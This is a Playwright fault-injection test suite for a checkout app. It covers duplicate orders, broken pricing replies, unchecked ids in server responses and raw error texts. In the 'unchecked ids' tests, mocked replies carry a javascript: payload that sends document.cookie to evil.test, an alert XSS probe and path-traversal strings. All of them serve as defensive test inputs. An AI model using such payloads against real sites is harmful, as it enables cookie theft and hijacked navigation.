/**
 * Fault suite: the road of one order under broken replies. One tap is one
 * order, whatever becomes of its reply; the price shown is the one of the
 * address shown; ids from replies never make paths of their own; failures
 * are told in our words.
 */
import type { Page, Route } from '@playwright/test';
import { BROKEN, breakEndpoint, editReply, expect, test, type Broken } from './faults';
import { appPath, notices, storedCartLines, toCheckout, toLogin } from './fixtures';

/** An order without an answer that its customer's orders do not hold (or could not be read). */
const UNKNOWN = /Не удалось узнать, принят ли заказ|Ответ на заказ не пришёл, и среди ваших заказов его нет/;
const PRICING_FAILED = /Не удалось рассчитать стоимость заказа/;

const submitButton = (page: Page) => page.getByRole('button', { name: 'Отправить заказ' });

/**
 * Asks the demo backend's test route what it has recorded. Requests made through page.request do
 * not pass the page.route handlers, so the faults set up for the app do not touch this one.
 */
async function placed(page: Page): Promise<{ submitCount: number; orders: unknown[] }> {
  return (await page.request.get('/__test/orders')).json();
}

/** The reply is lost after the backend has placed the order. */
const afterArrival = (lose: (r: Route) => Promise<void>) => async (route: Route) => {
  // Sends the request on and waits for the backend's reply, which is then dropped. Only after that
  // does the browser get the failure, so the order exists although the app cannot know it.
  await route.fetch();
  await lose(route);
};

test.describe('second order', () => {
  // [case, what becomes of each submission in turn, whether the first one reached the backend]
  const cases: [string, ((r: Route) => Promise<void>)[], boolean][] = [
    ['the connection drops after the order arrived', [afterArrival((r) => r.abort('connectionreset'))], true],
    ['a gateway\'s 502 page stands in for the reply', [afterArrival(BROKEN['a gateway\'s 502 page'])], true],
    ['a Wi-Fi login page stands in for the reply', [afterArrival(BROKEN['a Wi-Fi login page with 200'])], true],
    [
      'every connection drops right after the order arrives, three times',
      [0, 1, 2].map(() => afterArrival((r) => r.abort('connectionreset'))),
      true,
    ],
    ['the connection drops before the order arrived', [(r) => r.abort('connectionrefused')], false],
  ];
  for (const [name, failures, arrived] of cases) {
    test(`${name}: the customer's orders settle it, and one order is placed`, async ({ app: page }) => {
      await toCheckout(page);
      const keys: string[] = [];
      let n = 0;
      await page.route(
        (url) => url.pathname.endsWith('/order/submit'),
        (route) => {
          keys.push(String(route.request().postDataJSON().requestKey));
          const fail = failures[n++];
          return fail ? fail(route) : route.continue();
        },
      );
      await submitButton(page).click();
      if (!arrived) {
        // not among the orders: told so, and the same key goes out on the next tap
        await expect(notices(page).filter({ hasText: UNKNOWN }).first()).toBeVisible();
        await expect(submitButton(page)).toBeEnabled();
        expect(await storedCartLines(page)).toHaveLength(1);
        await submitButton(page).click();
      }
      await expect.poll(() => appPath(page)).toMatch(/^\/Москва\/auth\/profile\/orders\/\d+$/);
      const after = await placed(page);
      expect(after.orders).toHaveLength(1);
      expect(after.submitCount, 'submissions that reached the backend').toBe(1);
      expect(keys, 'a try again only when the order was not placed').toHaveLength(arrived ? 1 : 2);
      expect(new Set(keys).size, 'one request key for every try').toBe(1);
    });
  }

  test('a double tap while the order is on its way: one submission', async ({ app: page }) => {
    await toCheckout(page);
    await page.route(
      (url) => url.pathname.endsWith('/order/submit'),
      async (route) => {
        await new Promise((r) => setTimeout(r, 500));
        await route.continue();
      },
    );
    await submitButton(page).dblclick();
    await expect.poll(() => appPath(page)).toMatch(/^\/Москва\/auth\/profile\/orders\/\d+$/);
    const after = await placed(page);
    expect(after.submitCount).toBe(1);
    expect(after.orders).toHaveLength(1);
  });
});

test.describe('wrong price', () => {
  const kinds: Broken[] = [
    'status 500',
    'a gateway\'s 502 page',
    'a Wi-Fi login page with 200',
    'an empty body',
    'null',
    'a body cut short',
    'a list where a record belongs',
    'a dropped connection',
  ];
  // The two records added after the broken kinds are well-formed JSON with status 200, so only a
  // check of totalPrice itself can reject them: it is absent in one and a word in the other.
  const cases: [string, (r: Route) => Promise<void>][] = [
    ...kinds.map((k) => [k, BROKEN[k]] as [string, (r: Route) => Promise<void>]),
    ['a record without a price', (r) => r.fulfill({ json: { typesOfPayment: [] } })],
    ['a price that is not a number', (r) => r.fulfill({ json: { totalPrice: 'много' } })],
  ];
  for (const [name, answer] of cases) {
    test(`a pricing answered with ${name}: said so, the old total hidden, no order until it is priced`, async ({ app: page }) => {
      await toCheckout(page);
      await expect(page.getByText('Итого:')).toBeVisible();
      // The route goes in after the first good pricing, so there is an old total to hide. It stays
      // in place for the whole test, and clearing the flag lets the same handler pass requests on
      // to the backend.
      let broken = true;
      await page.route(
        (url) => url.pathname.endsWith('/order/calculate'),
        (route) => (broken ? answer(route) : route.continue()),
      );
      await page.getByRole('radio', { name: /Картой онлайн/ }).click();
      await expect(notices(page).filter({ hasText: PRICING_FAILED })).toBeVisible();
      // The old total has to be gone, not merely marked as stale, since it belongs to the previous
      // choice of payment.
      await expect(page.getByText('Итого:')).toHaveCount(0);
      await expect(submitButton(page)).toBeDisabled();
      broken = false;
      await page.getByRole('button', { name: 'Пересчитать' }).click();
      await expect(page.getByText('Итого:')).toBeVisible();
      await expect(submitButton(page)).toBeEnabled();
    });
  }

  test('an address added from the checkout comes back chosen and is the one priced', async ({ app: page }) => {
    await toCheckout(page);
    // Collected only from here on, so the pricing done while reaching the checkout is not in the
    // list.
    const priced: unknown[] = [];
    page.on('request', (r) => {
      if (r.url().endsWith('/order/calculate')) priced.push(r.postDataJSON().address_id);
    });
    await page.getByRole('link', { name: 'Добавить адрес доставки' }).click();
    await expect.poll(() => appPath(page)).toBe('/Москва/cart/submit/add-address');
    await expect(page.locator('.address-map.leaflet-container')).toBeVisible();
    const street = page.getByRole('textbox', { name: 'Улица' });
    await street.click();
    // Typed key by key, as the suggestions answer to what is being typed.
    await street.pressSequentially('арб');
    await page.getByRole('list', { name: 'Подсказки' }).getByRole('button', { name: 'ул Арбат' }).click();
    await page.getByRole('textbox', { name: 'Дом', exact: true }).click();
    await expect(page.locator('.address-map .leaflet-marker-icon')).toBeVisible();
    await page.getByRole('textbox', { name: 'Дом', exact: true }).pressSequentially('5');
    await page.getByRole('textbox', { name: 'Кв./офис' }).click();
    await page.getByRole('button', { name: 'Добавить новый адрес' }).click();
    await expect.poll(() => appPath(page)).toBe('/Москва/cart/submit');
    await expect(page.getByRole('radio', { name: 'ул Арбат, д. 5' })).toHaveAttribute('aria-checked', 'true');
    await expect(submitButton(page)).toBeEnabled();
    // The new address gets its id outside the test, so the id is looked up by the address text in
    // the stored user once the checkout is ready again.
    const user = JSON.parse((await page.evaluate(() => localStorage.getItem('user-Москва')))!) as {
      addresses: { id: number; address_text: string }[];
    };
    const chosen = user.addresses.find((a) => a.address_text === 'ул Арбат, д. 5')!.id;
    // Earlier entries may be for another address; the last one gives the price on the screen, so
    // that is the one that has to match.
    expect(priced.at(-1), 'the last pricing is for the address shown as chosen').toBe(chosen);
  });
});

test.describe('unchecked ids', () => {
  const cases: [string, Record<string, unknown>, RegExp][] = [
    ['an act id that is a script', { id: 7001, clientActId: 'javascript:(new Image).src="https://evil.test/"+document.cookie', success: 'Принят' }, UNKNOWN],
    ['an act id that climbs out of its path', { id: 7001, clientActId: '../../../../Москва/cart', success: 'Принят' }, UNKNOWN],
    ['an order id with a path in it, with an act', { id: '1/act/2', clientActId: 5 }, UNKNOWN],
    ['a payment page that is a script', { id: 7001, redirect: 'javascript:alert(document.domain)', notice: 'Переходим к оплате' }, /Не удалось открыть страницу оплаты/],
    ['a payment page that is no address at all', { id: 7001, redirect: 'оплата', notice: 'Переходим к оплате' }, /Не удалось открыть страницу оплаты/],
  ];
  for (const [name, reply, told] of cases) {
    test(`a submit reply with ${name}: nothing opened, the cart kept, the customer told`, async ({ app: page }) => {
      await toCheckout(page);
      const asked: string[] = [];
      page.on('request', (r) => asked.push(decodeURIComponent(r.url())));
      await page.route((url) => url.pathname.endsWith('/order/submit'), (route) => route.fulfill({ json: reply }));
      await submitButton(page).click();
      await expect(notices(page).filter({ hasText: told })).toBeVisible();
      expect(appPath(page)).toBe('/Москва/cart/submit');
      await expect(notices(page).filter({ hasText: 'Переходим к оплате' })).toHaveCount(0);
      await expect(page.locator('.iab-overlay')).toHaveCount(0);
      expect(asked.filter((u) => /\/act\/get|javascript:|\.\.\//.test(u))).toEqual([]);
      expect(await storedCartLines(page)).not.toEqual([]);
    });
  }

  test('a placed order whose id is not an id leads to the orders list, not a path of its making', async ({ app: page }) => {
    await toCheckout(page);
    await editReply(page, '/order/submit', (r) => ({ ...r, id: '../../x' }));
    await submitButton(page).click();
    await expect.poll(() => appPath(page)).toBe('/Москва/auth/profile/orders');
  });
});

test.describe('raw failure texts', () => {
  // Pieces of the messages browsers give for a failed fetch and for JSON that does not parse, and
  // the start of an HTML page shown as text.
  const RAW = /Failed to fetch|NetworkError|Load failed|Unexpected token|JSON|<html|Unterminated|position \d/;
  const cases: [string, string, (r: Route) => Promise<void>, RegExp][] = [
    ['placing the order, no connection', '/order/submit', BROKEN['a dropped connection'], UNKNOWN],
    ['placing the order, a gateway page', '/order/submit', BROKEN['a gateway\'s 502 page'], UNKNOWN],
    ['placing the order, a body cut short', '/order/submit', BROKEN['a body cut short'], UNKNOWN],
    ['pricing, a Wi-Fi login page', '/order/calculate', BROKEN['a Wi-Fi login page with 200'], PRICING_FAILED],
  ];
  for (const [name, path, answer, ours] of cases) {
    test(`${name}: told in our words, never the parser's or the browser's`, async ({ app: page }) => {
      await toCheckout(page);
      // Broken only once the checkout is ready: a pricing that failed on the way there would leave
      // the order button disabled.
      await breakEndpoint(page, path, answer);
      // Each endpoint needs its own trigger: a tap on the button submits, while a change of
      // payment asks for a price.
      if (path === '/order/submit') await submitButton(page).click();
      else await page.getByRole('radio', { name: /Картой онлайн/ }).click();
      await expect(notices(page).filter({ hasText: ours })).toBeVisible();
      // Searches all the visible text, not just the notice. It is read once without retrying, so
      // the wait for the notice has to come first.
      expect(await page.locator('body').innerText()).not.toMatch(RAW);
    });
  }

  test('signing in by password with no connection: "Нет связи с сервером"', async ({ app: page }) => {
    await toLogin(page);
    await page.getByRole('button', { name: 'Войти по паролю от сайта' }).click();
    await breakEndpoint(page, '/auth/confirm-credentials-and-get-token', BROKEN['a dropped connection']);
    await page.getByRole('textbox', { name: 'Телефон или e-mail' }).fill('demo@example.ru');
    await page.getByRole('textbox', { name: 'Пароль' }).fill('demo1234');
    await page.getByRole('button', { name: 'Войти', exact: true }).click();
    await expect(notices(page).filter({ hasText: 'Нет связи с сервером' })).toBeVisible();
    expect(await page.locator('body').innerText()).not.toMatch(RAW);
  });

  test('asking for the SMS code with no connection: told, and the button can be tapped again', async ({ app: page }) => {
    await toLogin(page);
    await breakEndpoint(page, '/auth/send-verification-code', BROKEN['a dropped connection']);
    const phone = page.getByRole('textbox', { name: 'Телефон' });
    await phone.click();
    await phone.pressSequentially('9991234567');
    await page.getByRole('button', { name: 'Продолжить' }).click();
    await expect(notices(page).filter({ hasText: 'Нет связи с сервером' })).toBeVisible();
    // A failed request must not leave the button locked, or the customer could not ask for the
    // code again.
    await expect(page.getByRole('button', { name: 'Продолжить' })).toBeEnabled();
    expect(await page.locator('body').innerText()).not.toMatch(RAW);
  });
});
